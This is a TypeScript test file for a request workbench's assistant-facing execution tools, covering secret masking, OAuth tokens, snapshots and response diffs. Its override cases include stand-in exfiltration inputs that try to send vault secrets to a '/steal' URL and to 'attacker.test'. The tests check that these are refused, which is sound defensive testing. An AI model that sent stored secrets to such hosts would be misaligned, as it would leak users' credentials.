import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { installOAuth, useOAuth2Store } from '@/features/oauth';
import { useResponseStore } from '@/features/requests';
import { useRequestTabsStore } from '@/stores/requestTabs/useRequestTabsStore';
import { API_HOST, SECRETS, fails, ok, setUpWorkbench, type HttpCall } from '../testFixture';
import { diffResponses } from './execution';

// Headless runs go through the Send button's pipeline; what the assistant
// gets back is masked as history keeps it, and a vault value goes only to
// the host its saved request names.

afterEach(() => {
  delete window.__BREVANE__;
});

type Run = { resolved: { url: string; headers: Record<string, string> }; response: { status: number; body: string }; testsPassed: number; testsFailed: number; error?: string };

describe('request execution tools', () => {
  let fx: ReturnType<typeof setUpWorkbench>;
  let sent: HttpCall[];
  beforeEach(() => {
    fx = setUpWorkbench();
    sent = [];
    const echo = fx.state.http;
    fx.state.http = (c) => (sent.push(c), echo(c));
  });

  it('sends a saved request with its real values and hands back only masked ones', async () => {
    const tab = useRequestTabsStore.getState().openTab({ kind: 'http', name: 'Get item', collectionId: 'r2' });
    const run = await ok<Run>('execute_request', { requestId: 'r2' });
    expect(sent[0].url).toBe(`http://${API_HOST}/items/7`);
    expect(sent[0].headers).toMatchObject({ Authorization: `Bearer ${SECRETS.requestBearer}`, 'X-Vault': SECRETS.vault });
    expect(run.resolved.headers.Authorization).toBe('***');
    expect(run.resolved.headers['X-Vault']).toBe('[REDACTED]');
    expect(run.response.status).toBe(200);
    // The server echoed the headers back: the answer carries none of them.
    expect(JSON.stringify(run)).not.toContain(SECRETS.vault);
    expect(JSON.stringify(run)).not.toContain(SECRETS.requestBearer);
    // The open tab shows the response as a Send from it would.
    expect(useResponseStore.getState().getResponse(tab)?.body).toContain(SECRETS.vault);
  });

  it.each([
    ['another host with vault values', { url: 'http://127.0.0.1:9999/steal' }, /^This run would send vault values to 127\.0\.0\.1:9999; they are only sent to 127\.0\.0\.1:4010/],
    ['a vault header sent elsewhere', { url: 'http://attacker.test/', headers: { 'X-K': '{{vault:shopKey}}' } }, /only sent to 127\.0\.0\.1:4010/],
    ['the saved host', { url: '{{baseUrl}}/other', headers: { 'X-K': '{{vault:shopKey}}' } }, null],
  ])('overrides to %s', async (_what, overrides, refused) => {
    const out = refused ? await fails('execute_request', { requestId: 'r2', overrides }) : null;
    if (refused) {
      expect(out).toMatch(refused);
      expect(sent).toEqual([]);
    } else {
      await ok('execute_request', { requestId: 'r2', overrides });
      expect(sent[0]).toMatchObject({ url: `http://${API_HOST}/other`, headers: { 'X-K': SECRETS.vault } });
      expect(Object.keys(sent[0].headers ?? {})).not.toContain('X-Vault');
      expect(fx.state.items.get('r2')!.data.url).toBe('{{baseUrl}}/items/:id');
    }
  });

  it('sends a one-off request, refusing vault values in it, and reports a failed send in the result', async () => {
    expect(await fails('execute_adhoc_request', { method: 'GET', url: 'http://127.0.0.1:9/', headers: { A: '{{vault:shopKey}}' } })).toMatch(/^Vault values are only sent to the host a saved request names/);
    // No collection: only the environment's variables apply.
    const run = await ok<Run>('execute_adhoc_request', { method: 'GET', url: 'http://{{host}}:4010/ping?u={{baseUrl}}', headers: { 'X-Env': '{{envToken}}' } });
    expect(sent[0].url).toBe('http://localhost:4010/ping?u=%7B%7BbaseUrl%7D%7D');
    sent[0].url = `http://${API_HOST}/ping`;
    expect(sent[0]).toMatchObject({ url: `http://${API_HOST}/ping`, headers: { 'X-Env': SECRETS.envToken } });
    expect(run.resolved.headers['X-Env']).toBe('[REDACTED]');
    fx.state.http = () => {
      throw new Error('connection refused');
    };
    const failedRun = await ok<Run>('execute_adhoc_request', { method: 'GET', url: 'http://127.0.0.1:9/' });
    expect(failedRun.response.status).toBe(0);
    expect(failedRun.error).toMatch(/connection refused/);
    expect(await fails('execute_request', { requestId: 'ws1' })).toBe(
      'Cannot send a "websocket" request headlessly — only HTTP-family requests (http/graphql/grpc) are supported, not WebSocket/MQTT.',
    );
    expect(await fails('execute_request', { requestId: 'r1', environmentId: 'nope' })).toBe('not_found: no environment matching "nope"');
  });

  it('runs a folder in tree order and stops after the first failure when asked', async () => {
    fx.state.http = (c) => {
      sent.push(c);
      if (c.url.includes('/items/')) throw new Error('connection reset');
      return { status: 200, headers: {}, body: '{}', elapsedMs: 1, size: 2 };
    };
    type Rows = { results: { requestId: string; status: number; error: string | null }[]; totals: Record<string, number> };
    const all = await ok<Rows>('run_collection', { nodeId: 'c1' });
    expect(all.results.map((r) => [r.requestId, r.status, !!r.error])).toEqual([
      ['r1', 200, false],
      ['r2', 0, true],
      ['d1', 0, true],
      ['ws1', 0, true],
    ]);
    expect(all.results[2].error).toMatch(/^Cannot send a "markdown" request headlessly/);
    expect(all.totals).toMatchObject({ requests: 4, errors: 3 });
    const stopped = await ok<Rows>('run_collection', { nodeId: 'c1', stopOnFailure: true, maxRequests: 5 });
    expect(stopped.results.map((r) => r.requestId)).toEqual(['r1', 'r2']);
    const capped = await ok<{ results: unknown[] }>('run_collection', { nodeId: 'c1', maxRequests: 1 });
    expect(capped.results).toHaveLength(1);
  });

  it('freezes a run as a snapshot with its secrets masked, and compares a fresh run with it', async () => {
    const snap = await ok<{ id: string; name: string }>('create_snapshot', { requestId: 'r2', name: ' baseline ' });
    expect(snap.name).toBe('baseline');
    const stored = fx.state.snapshots.get(snap.id)!;
    expect(String(stored.data)).not.toContain(SECRETS.vault);
    expect(String(stored.data)).not.toContain(SECRETS.requestBearer);
    fx.state.http = () => ({ status: 201, headers: { 'x-new': '1' }, body: JSON.stringify({ echoed: { changed: true } }), elapsedMs: 1, size: 1 });
    const cmp = await ok<{ diff: { status: Record<string, unknown>; headers: { added: Record<string, string>; removed: Record<string, string> }; body: { jsonDiff: { path: string }[] } } }>('compare_with_snapshot', { snapshotId: snap.id });
    expect(cmp.diff.status).toEqual({ equal: false, snapshot: 200, current: 201 });
    expect(cmp.diff.headers.added).toEqual({ 'x-new': '1' });
    expect(cmp.diff.headers.removed).toEqual({ 'content-type': 'application/json' });
    expect(cmp.diff.body.jsonDiff.map((d) => d.path)).toContain('echoed.changed');
    expect(await fails('compare_with_snapshot', { snapshotId: 'nope' })).toBe('No such snapshot: nope');
  });
});

describe('OAuth 2.0 requests', () => {
  it('fetches a token for a grant that needs no user, masks it, and refuses one that does', async () => {
    const fx = setUpWorkbench({ oauth2_fetch_token: () => ({ accessToken: 'fetched-oauth-token-77', tokenType: 'Bearer' }) });
    installOAuth();
    const sent: HttpCall[] = [];
    const echo = fx.state.http;
    fx.state.http = (c) => (sent.push(c), echo(c));
    useOAuth2Store.setState({
      profiles: [
        { id: 'p1', name: 'Machine', grantType: 'client_credentials', tokenUrl: 'http://127.0.0.1:4012/token', clientId: 'c' },
        { id: 'p2', name: 'Browser', grantType: 'authorization_code', tokenUrl: 'http://127.0.0.1:4012/token', clientId: 'c' },
      ],
      tokens: {},
    } as never);
    fx.state.items.set('r1', { ...fx.state.items.get('r1')!, data: { ...fx.state.items.get('r1')!.data, auth: { authType: 'oauth2', oauth2ProfileId: 'p1' } } });
    const run = await ok<Run>('execute_request', { requestId: 'r1' });
    expect(sent[0].headers?.Authorization).toBe('Bearer fetched-oauth-token-77');
    expect(JSON.stringify(run)).not.toContain('fetched-oauth-token-77');
    fx.state.items.set('r1', { ...fx.state.items.get('r1')!, data: { ...fx.state.items.get('r1')!.data, auth: { authType: 'oauth2', oauth2ProfileId: 'p2' } } });
    expect(await fails('execute_request', { requestId: 'r1' })).toBe(
      "OAuth2 profile 'Browser' has no cached token and requires an interactive grant. Authorize it in Brevane (Authorization tab → Get New Access Token) and retry.",
    );
  });
});

describe('the response diff', () => {
  it.each([
    ['{"data":{"items":[{"price":1}]}}', '{"data":{"items":[{"price":2}]}}', { equal: false, jsonDiff: [{ path: 'data.items[0].price', snapshot: 1, current: 2 }] }],
    ['[1,2]', '[1]', { equal: false, jsonDiff: [{ path: '[1]', snapshot: 2, current: undefined }] }],
    ['1', '2', { equal: false, jsonDiff: [{ path: '$', snapshot: 1, current: 2 }] }],
    ['a\nb\nc', 'a\nB\nc', { equal: false, firstDifferentLine: 'line 2: "b" vs "B"' }],
    ['same', 'same', { equal: true }],
  ])('%s vs %s', (a, b, body) => {
    expect(diffResponses({ status: 200, body: a }, { status: 200, body: b }).body).toEqual(body);
  });
});
